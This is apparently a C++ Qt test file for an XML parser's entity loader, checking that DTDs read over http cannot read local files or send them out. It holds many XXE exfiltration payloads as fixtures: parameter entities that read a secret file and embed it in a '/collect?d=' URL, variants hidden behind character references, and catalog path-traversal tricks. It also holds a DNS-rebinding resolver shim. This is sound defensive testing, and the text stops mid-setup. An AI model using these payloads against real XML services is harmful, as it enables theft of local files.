#include "arbolex/om/Document.h"
#include "arbolex/om/ElementFactory.h"
#include "arbolex/parser/DTD.h"
#include "arbolex/parser/Entity.h"
#include "arbolex/parser/ParseReads.h"
#include "arbolex/parser/Parser.h"
#include "arbolex/parser/XMLException.h"
#include "arbolex/util/Name.h"
#include "arbolex/util/StringInputStream.h"
#include "support/LoopbackServer.h"
#include "support/PlainFactory.h"

#include <QByteArray>
#include <QDir>
#include <QFile>
#include <QHash>
#include <QTemporaryDir>
#include <QTest>
#include <QUrl>

// the test stands in for the http client's setter below
#define CURL_DISABLE_TYPECHECK
#include <curl/curl.h>

#include <dlfcn.h>
#include <fcntl.h>
#include <netdb.h>
#include <sys/stat.h>

#include <algorithm>
#include <atomic>
#include <cstdarg>
#include <cstring>

using namespace arbolex;

// A resolver whose answer for one name moves: "moving.test" is 127.0.0.1 at
// the first lookup, 127.0.0.2 at the second and 127.0.0.1 again after that,
// as a server that wants a second request to reach the user's own network
// would have it. Other names are looked up as usual.
namespace {
std::atomic<int> g_movingLookups{0};
}

extern "C" int getaddrinfo(const char *node, const char *service, const struct addrinfo *hints,
                           struct addrinfo **res)
{
    using Lookup = int (*)(const char *, const char *, const struct addrinfo *, struct addrinfo **);
    static const Lookup next = reinterpret_cast<Lookup>(dlsym(RTLD_NEXT, "getaddrinfo"));
    if (node && std::strcmp(node, "moving.test") == 0)
        node = ++g_movingLookups == 2 ? "127.0.0.2" : "127.0.0.1";
    return next(node, service, hints, res);
}

// The http client's own clock runs this far ahead of the parse's: a time
// in all it is given ends that much early, as a timeout in whole
// milliseconds on another clock can.
namespace {
std::atomic<long> g_clientClockAheadMs{0};
}

extern "C" CURLcode curl_easy_setopt(CURL *handle, CURLoption option, ...)
{
    va_list args;
    va_start(args, option);
    void *value = va_arg(args, void *);
    va_end(args);
    using Set = CURLcode (*)(CURL *, CURLoption, ...);
    static const Set next = reinterpret_cast<Set>(dlsym(RTLD_NEXT, "curl_easy_setopt"));
    if (option == CURLOPT_TIMEOUT_MS && g_clientClockAheadMs > 0)
        value = reinterpret_cast<void *>(
            intptr_t(std::max(1L, long(reinterpret_cast<intptr_t>(value)) - g_clientClockAheadMs)));
    return next(handle, option, value);
}

// The local marker file of the property test: when a parse first asks for
// it (looks it up or opens it), the number of requests the recording server
// had got by then.
// A local file whose name starts with "victim" is one that text read over
// http names: each time a parse looks one up or opens it is counted.
namespace {
std::atomic<LoopbackServer *> g_recording{nullptr};
std::atomic<int> g_markerAskedAt{-1};
std::atomic<int> g_victimAsked{0};

void noteAsked(const char *path)
{
    static const char marker[] = "/marker.txt";
    if (path && std::strstr(path, "/victim"))
        ++g_victimAsked;
    const size_t n = path ? std::strlen(path) : 0;
    if (n < sizeof marker - 1 || std::strcmp(path + n - (sizeof marker - 1), marker) != 0)
        return;
    LoopbackServer *server = g_recording;
    int expected = -1;
    if (server)
        g_markerAskedAt.compare_exchange_strong(expected, int(server->requests().size()));
}

template <typename F>
F next(const char *name)
{
    return reinterpret_cast<F>(dlsym(RTLD_NEXT, name));
}
} // namespace

extern "C" int statx(int dirfd, const char *path, int flags, unsigned int mask, struct statx *buf)
{
    noteAsked(path);
    static const auto real = next<int (*)(int, const char *, int, unsigned int, struct statx *)>("statx");
    return real(dirfd, path, flags, mask, buf);
}

extern "C" int open64(const char *path, int flags, ...)
{
    noteAsked(path);
    va_list args;
    va_start(args, flags);
    const mode_t mode = va_arg(args, mode_t);
    va_end(args);
    static const auto real = next<int (*)(const char *, int, ...)>("open64");
    return real(path, flags, mode);
}

extern "C" int open(const char *path, int flags, ...)
{
    noteAsked(path);
    va_list args;
    va_start(args, flags);
    const mode_t mode = va_arg(args, mode_t);
    va_end(args);
    static const auto real = next<int (*)(const char *, int, ...)>("open");
    return real(path, flags, mode);
}

namespace {

// What a parse of the document text, at base, raised: a DTD's messages, or
// the parse's own error.
QStringList raisedBy(const QString &text, const QUrl &base)
{
    DocumentRef d = makeRef<Document>();
    StringInputStream in(text);
    QStringList texts;
    try {
        d->parse(in, base, false);
    } catch (const DTDErrorException &e) {
        texts << e.getMessages();
    } catch (const XMLException &e) {
        texts << QString::fromUtf8(e.what());
    }
    return texts;
}

const QByteArray SECRET = "TOP-SECRET-7f3a9";
// Local text the user's own document names: it may be read and expanded,
// but no request and no error text may carry it.
const QByteArray NOTES = "LOCAL-NOTES-5b2d";

} // namespace

// What a DTD or entity read over http may name: the catalog and its own
// host, never a local file; local DTDs keep their local modules; an entity
// in content is read from a local file only for a local document. Nothing of
// a refused resource reaches a request or an error text. Once a parse has
// asked for a local file other than its own, it sends no request; and what
// one parse takes from the network is bounded.
class TestEntityLoader : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void originRule_data();
    void originRule();
    void readAfterParse_data();
    void readAfterParse();
    void oneAddressPerName();
    void localFileShutsTheNetwork_data();
    void localFileShutsTheNetwork();
    void filePlaces_data();
    void filePlaces();
    void escapedIdentifiers_data();
    void escapedIdentifiers();
    void dtdNotRead_data();
    void dtdNotRead();
    void noRequestAfterALocalFile();
    void networkBounds_data();
    void networkBounds();
    void oneNetworkTimePerParse();
    void referencesInNetworkText_data();
    void referencesInNetworkText();
    void referencesInNetworkTextOfASubDocument_data();
    void referencesInNetworkTextOfASubDocument();
    void systemLiteralsWhereverTheBufferStands_data();
    void systemLiteralsWhereverTheBufferStands();

private:
    // Parses document (with base) and checks its outcome ("": valid,
    // "invalid", "parse", "dtd<kind>"), the requests the server got, and
    // that no request nor error text carries local text; texts receives
    // the error texts. A document "dtd:" and a file name is that DTD read
    // on its own; "url:" and a URL is what that URL names.
    void checkParse(const QString &document, const QString &base, const QString &outcome, const QStringList &asked,
                    const QStringList &notAsked, QStringList &texts);
    QString fill(QString text) const
    {
        return text.replace(QLatin1String("{port}"), QString::number(m_server.port()))
            .replace(QLatin1String("{port2}"), QString::number(m_otherPort.port()))
            .replace(QLatin1String("{dir}"), m_dir.path())
            .replace(QLatin1String("{dirname}"), QDir(m_dir.path()).dirName());
    }
    void put(const QString &name, const QByteArray &text)
    {
        QFile f(m_dir.filePath(name));
        QVERIFY(f.open(QIODevice::WriteOnly));
        f.write(text);
    }

    // The text of an internal parameter entity, written as a literal, whose
    // markup is all character references: it declares %xf; reading the
    // secret and %xg;, which declares %xx; with the secret in its URL, and
    // expands both.
    static QString hiddenExfiltration()
    {
        return QStringLiteral("&#60;!ENTITY &#37; xf SYSTEM 'file://{dir}/secret.txt'>"
                              "&#60;!ENTITY &#37; xg &#34;&#60;!ENTITY &#38;#37; xx SYSTEM "
                              "'http://127.0.0.1:{port}/collect?d=&#37;xf;'>&#34;>&#37;xg;&#37;xx;");
    }

    // A DTD that reads target as a parameter entity and sends what it read
    // to the collecting URL of the test's server.
    static QString sendingOut(const QString &target)
    {
        return QStringLiteral("<!ENTITY % file SYSTEM \"%1\">\n"
                              "<!ENTITY % eval \"<!ENTITY &#x25; exfil SYSTEM "
                              "'http://127.0.0.1:{port}/collect?d=%file;'>\">\n"
                              "%eval;\n%exfil;\n<!ELEMENT d EMPTY>\n")
            .arg(target);
    }
    // Text of the parse that would send %notes; out, for a DTD or module.
    static QString sendingNotes()
    {
        return QStringLiteral("<!ENTITY % eval \"<!ENTITY &#x25; exfil SYSTEM "
                              "'http://127.0.0.1:{port}/collect?d=%notes;'>\">\n"
                              "%eval;\n%exfil;\n<!ELEMENT d EMPTY>\n");
    }

    LoopbackServer m_server;
    // the same host on another port, which nothing may reach
    LoopbackServer m_otherPort;
    // a proxy named in the environment, which nothing may use
    LoopbackServer m_proxy;
    QTemporaryDir m_dir;
};

void TestEntityLoader::initTestCase()
{
    QVERIFY(m_server.port() > 0 && m_otherPort.port() > 0 && m_proxy.port() > 0);
    QVERIFY(m_dir.isValid());
    // Requests go straight to the server, whatever proxy the environment
    // names.
    const QByteArray proxy = "http://127.0.0.1:" + QByteArray::number(m_proxy.port());
    qputenv("http_proxy", proxy);
    qputenv("HTTP_PROXY", proxy);
    // A catalog of the kind a style-sheet package adds to the system's: it
    // rewrites http prefixes to a local folder, directly and through a
    // delegated catalog, and hands the rest to the system catalog. The
    // catalog is read once, at the first parse.
    QVERIFY(QDir(m_dir.path()).mkpath(QStringLiteral("pkg/sub")));
    put(QStringLiteral("catalog.xml"),
        fill(QStringLiteral(
                 "<?xml version=\"1.0\"?>\n"
                 "<catalog xmlns=\"urn:oasis:names:tc:entity:xmlns:xml:catalog\">\n"
                 "  <rewriteSystem systemIdStartString=\"http://rewrite.test/sys/\" rewritePrefix=\"file://{dir}/pkg/\"/>\n"
                 "  <rewriteURI uriStartString=\"http://rewrite.test/uri/\" rewritePrefix=\"file://{dir}/pkg/\"/>\n"
                 "  <rewriteSystem systemIdStartString=\"http://rewrite.test/net/\" rewritePrefix=\"http://127.0.0.1:{port2}/\"/>\n"
                 "  <delegateSystem systemIdStartString=\"http://delegate.test/\" catalog=\"file://{dir}/delegated.xml\"/>\n"
                 "  <public publicId=\"-//Orvex Test//ENTITIES Net//EN\" uri=\"http://127.0.0.1:{port}/esc/cat.mod\"/>\n"
                 "  <public publicId=\"-//Orvex Test//ENTITIES Other//EN\" uri=\"http://127.0.0.1:{port2}/mod.ent\"/>\n"
                 "  <public publicId=\"-//Orvex Test//ENTITIES Blank//EN\" uri=\"file://{dir}/pkg/a%20b.mod\"/>\n"
                 "  <system systemId=\"http://catalog.test/ftp.mod\" uri=\"ftp://127.0.0.1:{port}/esc/cat.mod\"/>\n"
                 "  <system systemId=\"http://catalog.test/blank.mod\" uri=\"file://{dir}/pkg/a%20b.mod\"/>\n"
                 "  <nextCatalog catalog=\"file:///etc/xml/catalog\"/>\n"
                 "</catalog>\n"))
            .toUtf8());
    put(QStringLiteral("delegated.xml"),
        fill(QStringLiteral(
                 "<?xml version=\"1.0\"?>\n"
                 "<catalog xmlns=\"urn:oasis:names:tc:entity:xmlns:xml:catalog\">\n"
                 "  <rewriteSystem systemIdStartString=\"http://delegate.test/\" rewritePrefix=\"file://{dir}/pkg/\"/>\n"
                 "</catalog>\n"))
            .toUtf8());
    qputenv("XML_CATALOG_FILES", QUrl::fromLocalFile(m_dir.filePath(QStringLiteral("catalog.xml"))).toEncoded());
    put(QStringLiteral("pkg/uri.ent"), "<!ATTLIST d a CDATA #IMPLIED>\n");
    put(QStringLiteral("pkg/delegated.ent"), "<!ATTLIST d b CDATA #IMPLIED>\n");
    put(QStringLiteral("pkg/sub/mod.ent"), "<!ELEMENT d EMPTY>\n");
    put(QStringLiteral("notes.ent"), NOTES);
    put(QStringLiteral("net-module.dtd"),
        fill(QStringLiteral("<!ENTITY % notes SYSTEM \"notes.ent\">\n"
                            "<!ENTITY % m SYSTEM \"http://127.0.0.1:{port}/send-notes.mod\">\n%m;\n"))
            .toUtf8());
    put(QStringLiteral("net-modules.dtd"),
        fill(QStringLiteral("<!ENTITY % base SYSTEM \"http://127.0.0.1:{port}/base.mod\">\n%base;\n")).toUtf8());
    put(QStringLiteral("secret.txt"), SECRET);
    put(QStringLiteral("part.xml"), "<?xml version=\"1.0\" encoding=\"ISO-8859-1\"?>\n<p>caf\xE9</p>\n");
    put(QStringLiteral("local.dtd"), "<!ENTITY % mod SYSTEM \"mod.ent\">\n%mod;\n");
    put(QStringLiteral("mod.ent"), "<!ELEMENT d (#PCDATA)>\n<!ENTITY secret SYSTEM \"secret.txt\">\n");
    put(QStringLiteral("a secret.txt"), SECRET);
    put(QString::fromUtf8("geheim-\xC3\xA4.txt"), SECRET);
    put(QStringLiteral("a note.txt"), "a note");
    put(QStringLiteral("my doc.dtd"), "<!ELEMENT d EMPTY>\n");
    put(QString::fromUtf8("스키마.dtd"), "<!ELEMENT d EMPTY>\n");
    QVERIFY(QDir(m_dir.path()).mkpath(QStringLiteral("a folder")));
    put(QString::fromUtf8("a folder/日本語.mod"), "<!ATTLIST d z CDATA #IMPLIED>\n");
    QVERIFY(QDir(m_dir.path()).mkpath(QStringLiteral("rel/inner")));
    put(QStringLiteral("rel/rel.dtd"), "<!ELEMENT d EMPTY>\n<!ENTITY % up SYSTEM \"file:../loc.mod\">%up;\n"
                                       "<!ENTITY % down SYSTEM \"file:inner/deep.mod\">%down;\n");
    put(QStringLiteral("rel/inner/deep.mod"), "<!ATTLIST d w CDATA #IMPLIED>\n");
    put(QString::fromUtf8("日本語.ent"), QString::fromUtf8("日本語").toUtf8());
    // a local book: chapters in local files, and a customisation layer over
    // DocBook that adds a module of its own through DocBook's hook
    put(QStringLiteral("ch1.xml"), "<para>One <mine>x</mine></para>");
    put(QStringLiteral("custom.dtd"),
        "<!ENTITY % local.para.char.mix \"| mine\">\n"
        "<!ENTITY % intermod.redecl.module \"INCLUDE\">\n"
        "<!ENTITY % rdbmods \"<!ENTITY &#37; mine SYSTEM 'mine.mod'>&#37;mine;\">\n"
        "<!ENTITY % db PUBLIC \"-//OASIS//DTD DocBook XML V4.5//EN\" "
        "\"http://www.oasis-open.org/docbook/xml/4.5/docbookx.dtd\">\n%db;\n");
    put(QStringLiteral("mine.mod"), "<!ELEMENT mine (#PCDATA)>\n");
    // a local DTD whose declarations take their system identifiers from a
    // module on http
    // (libxml2 expands a reference between the parts of a declaration only
    // inside an entity)
    put(QStringLiteral("borrowed.dtd"),
        fill(QStringLiteral("<!ENTITY % net SYSTEM \"http://127.0.0.1:{port}/sysid.mod\">\n%net;\n"
                            "<!ENTITY % decls SYSTEM \"borrowed.mod\">\n%decls;\n"))
            .toUtf8());
    put(QStringLiteral("borrowed.mod"), "<!ELEMENT d (#PCDATA)>\n<!ENTITY secret SYSTEM %sys;>\n");
    put(QStringLiteral("borrowed-pe.dtd"),
        fill(QStringLiteral("<!ENTITY % net SYSTEM \"http://127.0.0.1:{port}/sysid.mod\">\n%net;\n"
                            "<!ENTITY % decls SYSTEM \"borrowed-pe.mod\">\n%decls;\n"))
            .toUtf8());
    put(QStringLiteral("borrowed-pe.mod"),
        fill(QStringLiteral("<!ENTITY % leak SYSTEM %sys;>\n"
                            "<!ENTITY % send \"<!ENTITY &#37; xx SYSTEM 'http://127.0.0.1:{port}/collect?d=%leak;'>\">\n"
                            "%send;\n%xx;\n<!ELEMENT d (#PCDATA)>\n"))
            .toUtf8());
    // a module expanded in a literal first and read again after, naming a
    // module beside it
    QVERIFY(QDir(m_dir.path()).mkpath(QStringLiteral("sub")));
    put(QStringLiteral("again.dtd"), "<!ENTITY % ext SYSTEM \"sub/ext.mod\">\n<!ENTITY % copy \"%ext;\">\n%ext;\n"
                                     "<!ELEMENT d (#PCDATA)>\n");
    put(QStringLiteral("sub/ext.mod"), "<!ENTITY inner SYSTEM \"inner.xml\">\n");
    put(QStringLiteral("sub/inner.xml"), "beside");

    auto serve = [&](const char *path, const QString &body) { m_server.serve(path, fill(body).toUtf8()); };
    // the pattern that sends a local file out: one parameter entity reads
    // it, a second one names a URL that holds it
    serve("/evil.dtd", QStringLiteral("<!ENTITY % file SYSTEM \"file://{dir}/secret.txt\">\n"
                                      "<!ENTITY % eval \"<!ENTITY &#x25; exfil SYSTEM "
                                      "'http://127.0.0.1:{port}/collect?d=%file;'>\">\n"
                                      "%eval;\n%exfil;\n<!ELEMENT d EMPTY>\n"));
    serve("/evil-path.dtd", QStringLiteral("<!ENTITY % file SYSTEM \"{dir}/secret.txt\">\n"
                                           "<!ENTITY % eval \"<!ENTITY &#x25; exfil SYSTEM "
                                           "'http://127.0.0.1:{port}/collect?d=%file;'>\">\n"
                                           "%eval;\n%exfil;\n<!ELEMENT d EMPTY>\n"));
    serve("/evil-entity.dtd", QStringLiteral("<!ELEMENT d (#PCDATA)>\n"
                                             "<!ENTITY secret SYSTEM \"file://{dir}/secret.txt\">\n"));
    serve("/part.xml", QStringLiteral("<p>remote</p>"));
    serve("/main.dtd", QStringLiteral("<!ENTITY % mod SYSTEM \"mod.ent\">\n%mod;\n"));
    serve("/mod.ent", QStringLiteral("<!ELEMENT d EMPTY>\n"));
    serve("/other-host.dtd", QStringLiteral("<!ENTITY % mod SYSTEM \"http://localhost:{port}/mod.ent\">\n%mod;\n"));
    // the origin is where the DTD was read in the end
    m_server.redirect("/hop", fill(QStringLiteral("http://localhost:{port}/hop-target.dtd")).toUtf8());
    serve("/hop-target.dtd", QStringLiteral("<!ENTITY % mod SYSTEM \"http://127.0.0.1:{port}/mod.ent\">\n%mod;\n"));
    m_server.redirect("/moved-evil.dtd", fill(QStringLiteral("http://127.0.0.1:{port}/evil.dtd")).toUtf8());

    // Markup written with character references, in a parameter entity that
    // a DTD from the catalog expands later: DocBook expands %dbcent; and,
    // once the redeclaration module is switched on, %rdbmods;. The text
    // declares an entity that reads the secret and one that sends it out.
    serve("/evil-dbcent.dtd", QStringLiteral("<!ENTITY % dbcent \"") + hiddenExfiltration() +
                                  QStringLiteral("\">\n<!ENTITY % db PUBLIC \"-//OASIS//DTD DocBook XML V4.5//EN\" "
                                                 "\"http://www.oasis-open.org/docbook/xml/4.5/docbookx.dtd\">\n%db;\n"));
    // A public identifier the catalog knows, with a local file as its
    // system identifier: the catalog supplies the text, and the text that
    // expands it is still the text of this DTD.
    serve("/evil-catalog.dtd",
          QStringLiteral("<!ENTITY % cat PUBLIC \"-//W3C//ENTITIES Diacritical Marks for MathML 2.0//EN\" "
                         "\"file://{dir}/secret.txt\">\n"
                         "<!ENTITY % read \"%cat;&#60;!ENTITY &#37; xf SYSTEM 'file://{dir}/secret.txt'>\">\n%read;\n"
                         "<!ENTITY % send \"<!ENTITY &#37; xx SYSTEM 'http://127.0.0.1:{port}/collect?d=%xf;'>\">\n"
                         "%send;\n%xx;\n<!ELEMENT d EMPTY>\n"));
    // a DTD on http with modules of its own on the same host, one of them
    // relative to an internal entity's text
    serve("/modular.dtd", QStringLiteral("<!ENTITY % base SYSTEM \"http://127.0.0.1:{port}/base.mod\">\n%base;\n"
                                         "<!ENTITY % decl \"<!ENTITY &#37; extra SYSTEM 'extra.mod'>\">\n%decl;\n"
                                         "%extra;\n"));
    serve("/base.mod", QStringLiteral("<!ELEMENT d (e*)>\n<!ENTITY % more SYSTEM \"more.mod\">\n%more;\n"));
    serve("/evil-space.dtd",
          QStringLiteral("<!ELEMENT d (#PCDATA)>\n<!ENTITY secret SYSTEM \"file://{dir}/a secret.txt\">\n"));
    serve("/sysid.mod", QStringLiteral("<!ENTITY % sys '\"file://{dir}/secret.txt\"'>\n"));
    serve("/more.mod", QStringLiteral("<!ELEMENT e EMPTY>\n"));
    serve("/extra.mod", QStringLiteral("<!ATTLIST e n CDATA #IMPLIED>\n"));

    // Catalog answers: rewritten prefixes lead out of their folder with dot
    // segments, written or encoded.
    const QString ways[] = {"http://rewrite.test/sys/", "http://rewrite.test/uri/", "http://delegate.test/"};
    const QString steps[] = {"../secret.txt", "..%2fsecret.txt", "%2e%2e/secret.txt", ".%2E%2Fsecret.txt",
                             "sub/../../secret.txt"};
    for (int w = 0; w < 3; ++w)
        for (int i = 0; i < 5; ++i)
            serve(QStringLiteral("/rewrite-%1-%2.dtd").arg(w).arg(i).toUtf8().constData(), sendingOut(ways[w] + steps[i]));
    serve("/uses-rewrite.dtd", QStringLiteral("<!ENTITY % a SYSTEM \"http://rewrite.test/sys/sub/mod.ent\">\n%a;\n"
                                              "<!ENTITY % b SYSTEM \"http://rewrite.test/uri/uri.ent\">\n%b;\n"
                                              "<!ENTITY % c SYSTEM \"http://delegate.test/delegated.ent\">\n%c;\n"));
    serve("/uses-rewrite-net.dtd", QStringLiteral("<!ENTITY % a SYSTEM \"http://rewrite.test/net/mod.ent\">\n%a;\n"));
    // local text in a request
    serve("/send-notes.dtd", sendingNotes());
    serve("/sysid-from-subset.dtd", QStringLiteral("<!ENTITY % x SYSTEM %sys;>\n%x;\n<!ELEMENT d EMPTY>\n"));
    serve("/notes-in-content.dtd", QStringLiteral("<!ENTITY % eval \"<!ENTITY leak SYSTEM "
                                                  "'http://127.0.0.1:{port}/collect?d=%notes;'>\">\n"
                                                  "%eval;\n<!ELEMENT d ANY>\n"));
    serve("/send-notes.mod", sendingNotes());
    // an http DTD that a local internal subset customises
    serve("/customised.dtd", QStringLiteral("<!ENTITY % local.inline \"\">\n"
                                            "<!ELEMENT d (#PCDATA %local.inline;)*>\n<!ELEMENT note (#PCDATA)>\n"
                                            "<!ENTITY % more SYSTEM \"more.mod\">\n%more;\n"));
    // the origin is scheme, host and port
    serve("/other-port.dtd", QStringLiteral("<!ENTITY % mod SYSTEM \"http://127.0.0.1:{port2}/mod.ent\">\n%mod;\n"));
    m_otherPort.serve("/mod.ent", "<!ELEMENT d EMPTY>\n");
    m_otherPort.serve("/hop-target.dtd", "<!ELEMENT d EMPTY>\n");
    m_server.redirect("/hop-port", fill(QStringLiteral("http://127.0.0.1:{port2}/hop-target.dtd")).toUtf8());

    // A local file asked for shuts the network: a local file read in the
    // internal subset or a local DTD, then the text that sends it out.
    put(QStringLiteral("attack.dtd"),
        fill(QStringLiteral("<!ELEMENT d EMPTY>\n<!ENTITY % f SYSTEM \"notes.ent\">\n"
                            "<!ENTITY % x \"&#60;!ENTITY &#37; e &#34;&#60;!ENTITY &#38;#37; s SYSTEM "
                            "'http://127.0.0.1:{port}/x?d=&#37;f;'>&#34;>\">\n%x; %e; %s;\n"))
            .toUtf8());
    // A DTD that reads its own file as a parameter entity. %second; is
    // declared only after its first reference: in the first reading it is
    // not there yet, in the second it reads the http module.
    put(QStringLiteral("self.dtd"),
        fill(QStringLiteral("<!ENTITY % later SYSTEM \"http://127.0.0.1:{port}/after-self.mod\">\n%second;\n"
                            "<!ENTITY % second \"&#37;later;\">\n<!ENTITY % again SYSTEM \"self.dtd\">\n%again;\n"
                            "<!ELEMENT d EMPTY>\n"))
            .toUtf8());
    serve("/after-self.mod", QStringLiteral("<!ATTLIST d y CDATA #IMPLIED>\n"));
    put(QStringLiteral("flag.ent"), "INCLUDE");
    put(QStringLiteral("word.ent"), "alpha");
    put(QStringLiteral("hook.ent"), "<!ATTLIST d a CDATA #IMPLIED>\n");
    put(QStringLiteral("loc.mod"), "<!ATTLIST d z CDATA #IMPLIED>\n");
    put(QStringLiteral("chapter.xml"), "<p>chapter</p>");
    // http modules first, then a local one
    put(QStringLiteral("plain.dtd"),
        fill(QStringLiteral("<!ENTITY % m SYSTEM \"http://127.0.0.1:{port}/mod.ent\">\n%m;\n"
                            "<!ENTITY % loc SYSTEM \"loc.mod\">\n%loc;\n"))
            .toUtf8());
    // an http module declares a parameter entity whose text references a
    // local file; the local DTD expands it in a literal
    put(QStringLiteral("nested.dtd"),
        fill(QStringLiteral("<!ENTITY % f SYSTEM \"notes.ent\">\n"
                            "<!ENTITY % m SYSTEM \"http://127.0.0.1:{port}/defines-a.mod\">\n%m;\n"
                            "<!ENTITY % b \"%a;\">\n<!ELEMENT d EMPTY>\n"))
            .toUtf8());
    serve("/defines-a.mod", QStringLiteral("<!ENTITY % a \"&#37;f;\">\n"));
    serve("/after.mod", QStringLiteral("<!ATTLIST d z CDATA #IMPLIED>\n"));
    put(QStringLiteral("sends.ent"),
        fill(QStringLiteral("<!ENTITY % y SYSTEM \"http://127.0.0.1:{port}/collect\">%y;\n")).toUtf8());
    serve("/cond.dtd", QStringLiteral("<!ENTITY % probe SYSTEM \"http://127.0.0.1:{port}/probe\">\n"
                                      "<![%flag;[ %probe; ]]>\n<!ELEMENT d EMPTY>\n"));
    serve("/probe", QStringLiteral("<!ATTLIST d y CDATA #IMPLIED>\n"));
    serve("/guess.dtd", QStringLiteral("<!ENTITY % alpha SYSTEM \"http://127.0.0.1:{port}/alpha\">\n"
                                       "<!ENTITY % beta SYSTEM \"http://127.0.0.1:{port}/beta\">\n"
                                       "<!ENTITY % probe \"&#37;%word;;\">\n%probe;\n<!ELEMENT d EMPTY>\n"));
    serve("/alpha", QStringLiteral("\n"));
    serve("/beta", QStringLiteral("\n"));
    serve("/hook.dtd", QStringLiteral("%hook;\n<!ELEMENT d EMPTY>\n"));
    serve("/content.dtd", QStringLiteral("<!ELEMENT d ANY>\n<!ELEMENT p (#PCDATA)>\n"));
    m_server.redirect("/moved-to-bidi", "/gone%E2%80%AE.dtd");
    serve("/relative-file.dtd", QStringLiteral("<!ELEMENT d EMPTY>\n<!ENTITY % m SYSTEM \"file:loc.mod\">%m;\n"));

    // System identifiers with a blank or a letter outside ASCII, naming
    // local files ("victim ...") from text read over http, and the same
    // names from local text.
    put(QStringLiteral("victim file.mod"), "<!ATTLIST d z CDATA #IMPLIED>\n");
    put(QStringLiteral("victim-bare.txt"), SECRET);
    put(QStringLiteral("victim.dtd"), "<!ELEMENT d EMPTY>\n");
    // local text an http DTD's entities take in by reference
    put(QStringLiteral("victim-notes.txt"), SECRET);
    serve("/wraps.dtd", QStringLiteral("<!ELEMENT d ANY>\n<!ELEMENT x ANY>\n"
                                       "<!ENTITY wrap \"<x>&notes;</x>\">\n<!ENTITY deep \"<x>&mid;</x>\">\n"
                                       "<!ENTITY % pe \"&#60;!ENTITY built '<x>&#38;notes;</x>'>\">\n%pe;\n"));
    put(QString::fromUtf8("victim-스키마.mod"), "<!ATTLIST d z CDATA #IMPLIED>\n");
    put(QString::fromUtf8("victim 日本語.txt"), SECRET);
    put(QStringLiteral("victim file.txt"), SECRET);
    put(QStringLiteral("part-name.ent"), "victim file.mod");
    put(QStringLiteral("part-entname.ent"), "e");
    const QString charRefs = QStringLiteral("<!ENTITY % d \"&#60;!ENTITY &#37; e SYSTEM '%1'>\">\n%d;\n%e;\n");
    const auto escaped = [&](const char *path, const QString &text) {
        serve(path, text + QStringLiteral("<!ELEMENT d EMPTY>\n"));
        put(QStringLiteral("esc-") + QString::fromLatin1(path).mid(5), fill(text + QStringLiteral("<!ELEMENT d EMPTY>\n")).toUtf8());
    };
    escaped("/esc/path.dtd", QStringLiteral("<!ENTITY % m SYSTEM \"{dir}/victim file.mod\">%m;\n"));
    escaped("/esc/file-url.dtd", QStringLiteral("<!ENTITY % m SYSTEM \"file://{dir}/victim file.mod\">%m;\n"));
    escaped("/esc/hangul.dtd", QString::fromUtf8("<!ENTITY % m SYSTEM \"file://{dir}/victim-스키마.mod\">%m;\n"));
    escaped("/esc/relative.dtd", QStringLiteral("<!ENTITY % m SYSTEM \"victim file.mod\">%m;\n"));
    escaped("/esc/file-relative.dtd", QStringLiteral("<!ENTITY % m SYSTEM \"file:victim file.mod\">%m;\n"));
    escaped("/esc/file-up.dtd", QStringLiteral("<!ENTITY % m SYSTEM \"file:../{dirname}/victim file.mod\">%m;\n"));
    escaped("/esc/file-escaped.dtd", QStringLiteral("<!ENTITY % m SYSTEM \"file:victim%20file.mod\">%m;\n"));
    escaped("/esc/char-refs.dtd", charRefs.arg(QStringLiteral("{dir}/victim file.mod")));
    escaped("/esc/char-refs-relative.dtd", charRefs.arg(QStringLiteral("victim file.mod")));
    escaped("/esc/include.dtd", QStringLiteral("<![INCLUDE[\n<!ENTITY % e SYSTEM \"{dir}/victim file.mod\">\n%e;\n]]>\n"));
    escaped("/esc/flag.dtd", QString::fromUtf8("<!ENTITY % flag \"INCLUDE\">\n<![%flag;[\n"
                                               "<!ENTITY % e SYSTEM \"file://{dir}/victim-스키마.mod\">\n%e;\n]]>\n"));
    escaped("/esc/include-char-refs.dtd",
            QStringLiteral("<![INCLUDE[\n") + charRefs.arg(QStringLiteral("file://{dir}/victim file.mod")) + "]]>\n");
    serve("/esc/general.dtd", QStringLiteral("<!ELEMENT d (#PCDATA)>\n<!ENTITY e SYSTEM \"{dir}/victim file.txt\">\n"));
    serve("/esc/general-japanese.dtd",
          QString::fromUtf8("<!ELEMENT d (#PCDATA)>\n<!ENTITY e SYSTEM \"file://{dir}/victim 日本語.txt\">\n"));
    // the system identifier or the entity's name from a file
    serve("/esc/part-name.txt", QStringLiteral("victim file.mod"));
    serve("/esc/part-entname.txt", QStringLiteral("e"));
    serve("/esc/assembled.dtd",
          QStringLiteral("<!ENTITY % part SYSTEM \"http://127.0.0.1:{port}/esc/part-name.txt\">\n"
                         "<!ENTITY % d \"<!ENTITY &#37; e SYSTEM '{dir}/%part;'>\">\n%d;\n%e;\n<!ELEMENT d EMPTY>\n"));
    serve("/esc/assembled-name.dtd",
          QStringLiteral("<!ENTITY % nm SYSTEM \"http://127.0.0.1:{port}/esc/part-entname.txt\">\n"
                         "<!ENTITY % d \"<!ENTITY &#37; %nm; SYSTEM '{dir}/victim file.mod'>\">\n%d;\n%e;\n"
                         "<!ELEMENT d EMPTY>\n"));
    put(QStringLiteral("esc-assembled.dtd"),
        "<!ENTITY % part SYSTEM \"part-name.ent\">\n"
        "<!ENTITY % d \"<!ENTITY &#37; e SYSTEM '%part;'>\">\n%d;\n%e;\n<!ELEMENT d EMPTY>\n");
    put(QStringLiteral("esc-assembled-name.dtd"),
        "<!ENTITY % nm SYSTEM \"part-entname.ent\">\n"
        "<!ENTITY % d \"<!ENTITY &#37; %nm; SYSTEM 'victim file.mod'>\">\n%d;\n%e;\n<!ELEMENT d EMPTY>\n");
    // a local DTD writes the declaration, an http module expands it
    put(QStringLiteral("esc-shared.dtd"),
        fill(QStringLiteral("<!ENTITY % d \"<!ENTITY &#37; e SYSTEM 'victim file.mod'>\">\n"
                            "<!ENTITY % net SYSTEM \"http://127.0.0.1:{port}/esc/expands.mod\">\n%net;\n"
                            "<!ELEMENT d EMPTY>\n"))
            .toUtf8());
    serve("/esc/expands.mod", QStringLiteral("%d;\n%e;\n"));
    // what the catalog answers: http, ftp, a local file with a blank
    serve("/esc/cat.mod", QStringLiteral("<!ATTLIST d z CDATA #IMPLIED>\n"));
    put(QStringLiteral("pkg/a b.mod"), "<!ATTLIST d z CDATA #IMPLIED>\n");
